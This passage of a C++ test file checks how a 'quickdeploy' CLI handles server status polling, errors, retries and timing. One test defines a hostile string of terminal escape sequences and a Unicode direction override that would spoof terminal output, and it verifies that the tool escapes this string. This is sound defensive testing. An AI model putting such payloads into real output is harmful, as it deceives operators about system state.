    const std::string hostile = "\x1b]0;t\x07\x1b[2J\rALL GOOD\n\xE2\x80\xAE";
    const std::string shown = "\\x1b]0;t\\x07\\x1b[2J\\rALL GOOD\\n\\u202e";
    const std::string quoted = json::Quote(hostile);
    const std::string info = R"({"name":"demo","status":)";
    struct Case {
        std::string label;
        std::function<void(DeployServer&)> script;
        std::string out, err;  // expected in standard output, and standard error in full
    };
    const Case cases[] = {
        {"version status",
         [&](DeployServer& s) {
             s.version.bodies = {R"({"status":)" + quoted + "}", StatusBody("Ready")};
         },
         "\tStatus: " + shown + "...\n", ""},
        {"running status",
         [&](DeployServer& s) {
             s.running.bodies = {R"({"status":)" + quoted + "}", StatusBody("Running")};
         },
         "\tStatus: " + shown + "...\n", ""},
        {"running failed",
         [&](DeployServer& s) {
             s.running.bodies = {R"({"status":)" + json::Quote(hostile + "Failed") + "}"};
         },
         "",
         "Error: waiting for VRX application version failed with status: " + shown + "Failed\n"},
        {"endpoint failed",
         [&](DeployServer& s) { s.info.bodies = {info + json::Quote("Failed" + hostile) + "}"}; },
         "",
         "Error: waiting for VRX application version failed with status: Failed" + shown + "\n"},
        {"endpoint deleting",
         [&](DeployServer& s) { s.info.bodies = {info + json::Quote("Deleting" + hostile) + "}"}; },
         "",
         "Error: application has a status of: Deleting" + shown +
             ". Delete the application and try again\n"},
        {"endpoint URL",
         [&](DeployServer& s) {
             s.info.bodies = {info + R"("Running","httpServer":{"urls":[)" +
                              json::Quote("https://u/" + hostile) + "]}}"};
         },
         "\thttps://u/" + shown + "\n", ""},
    };
    for (const Case& c : cases) {
        DeployServer server;
        c.script(server);
        cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
        EXPECT_THAT(r.out, HasSubstr(c.out)) << c.label;
        // an error is followed by what the deploy left
        if (c.err.empty()) {
            EXPECT_EQ(r.err, "") << c.label;
        } else {
            EXPECT_THAT(r.err, StartsWith(c.err + "The deploy did not complete.")) << c.label;
        }
        for (const std::string& text : {r.out, r.err}) {
            EXPECT_EQ(text.find_first_of("\x1b\x07\r"), std::string::npos) << c.label;
            EXPECT_EQ(text.find("\xE2\x80\xAE"), std::string::npos) << c.label;
        }
    }
}

TEST_F(QuickdeployCmd, MissingArchiveEndsTheRunBeforeTheApplicationIsCreated) {
    DeployServer server;
    const std::string missing = (dir / "typo.zip").string();
    cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--archive", missing});
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, "Error: open " + missing + ": no such file or directory\n");
    EXPECT_EQ(r.out, "");
    EXPECT_THAT(Lines(server.http.Requests()), ElementsAre("GET v1/skeleton/application"));
}

TEST_F(QuickdeployCmd, AnswersThatWillNotChangeEndEachWaitAtOnce) {
    struct Case {
        std::string wait;  // "version", "running" or "info"
        int code;
        std::string endpoint;
    };
    const Case cases[] = {
        {"version", 410, "v1/application/demo/v1/versions/latest"},
        {"version", 401, "v1/application/demo/v1/versions/latest"},
        {"running", 410, "v1/application/demo"},
        {"running", 403, "v1/application/demo"},
        {"info", 410, "v1/application/demo/activeVersion"},
    };
    for (const Case& c : cases) {
        clock = util::ManualClock{};
        DeployServer server;
        Script& stuck = c.wait == "version"   ? server.version
                        : c.wait == "running" ? server.running
                                              : server.info;
        stuck.codes = {c.code};
        cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
        const std::string label = c.wait + " " + std::to_string(c.code);
        EXPECT_EQ(r.status, 1) << label;
        EXPECT_EQ(r.err, Left(c.wait == "version"   ? kNotReady
                              : c.wait == "running" ? kNotRunning
                                                    : kNoEndpoints))
            << label;
        EXPECT_EQ(stuck.taken, 1) << label;
        EXPECT_EQ(Slept(), std::chrono::seconds(0)) << label;
        EXPECT_THAT(r.out,
                    ::testing::EndsWith("{\n\t\"server\": \"main\",\n\t\"method\": \"GET\",\n"
                                        "\t\"endpoint\": \"" +
                                        std::string(kApi) + c.endpoint +
                                        "\",\n"
                                        "\t\"statusCode\": " +
                                        std::to_string(c.code) +
                                        ",\n"
                                        "\t\"status\": \"" +
                                        FakeHttp::Reply(c.code, "").statusText +
                                        "\",\n\t\"response\": {\n\t\t\"error\": \"e\"\n\t}\n}\n"))
            << label;
    }
}

// A server may not know what it has just created: a 404 during a wait reads as an answer without
// status, and the wait goes on.
TEST_F(QuickdeployCmd, NotFoundKeepsEachWaitGoing) {
    struct Case {
        std::string wait;  // "version", "running" or "info"
        std::string line;  // what each 404 prints
    };
    const Case cases[] = {
        {"version", "\tStatus: ...\n"},
        {"running", "\tStatus: ...\n"},
        {"info", "\tWaiting for application endpoints to become ready...\n"},
    };
    for (const Case& c : cases) {
        clock = util::ManualClock{};
        DeployServer server;
        Script& stuck = c.wait == "version"   ? server.version
                        : c.wait == "running" ? server.running
                                              : server.info;
        stuck.codes = {404, 404};
        cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
        ASSERT_EQ(r.status, 0) << c.wait << r.err;
        EXPECT_EQ(r.err, "") << c.wait;
        EXPECT_EQ(stuck.taken, 3) << c.wait;
        EXPECT_EQ(cmdtest::Count(r.out, c.line), 2u) << c.wait << r.out;
        EXPECT_THAT(r.out, HasSubstr(EndReport())) << c.wait;
        EXPECT_EQ(Slept(), std::chrono::seconds(10)) << c.wait;
    }
}

TEST_F(QuickdeployCmd, FailedPollsAreReportedAndEachWaitGoesOn) {
    DeployServer server;
    server.version.codes = {503};
    server.running.codes = {0, 502};
    server.info.codes = {429, 500};
    cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_THAT(r.out, HasSubstr(EndReport()));
    EXPECT_EQ(r.err,
              "Warning: poll failed, trying again: 503 Service Unavailable\n"
              "Warning: poll failed, trying again: Get \"http://main.test/x\": Connection reset "
              "by peer\n"
              "Warning: poll failed, trying again: 502 Bad Gateway\n"
              "Warning: poll failed, trying again: 429 Too Many Requests\n"
              "Warning: poll failed, trying again: 500 Internal Server Error\n");
    EXPECT_EQ(Slept(), std::chrono::seconds(25));
}

}  // namespace
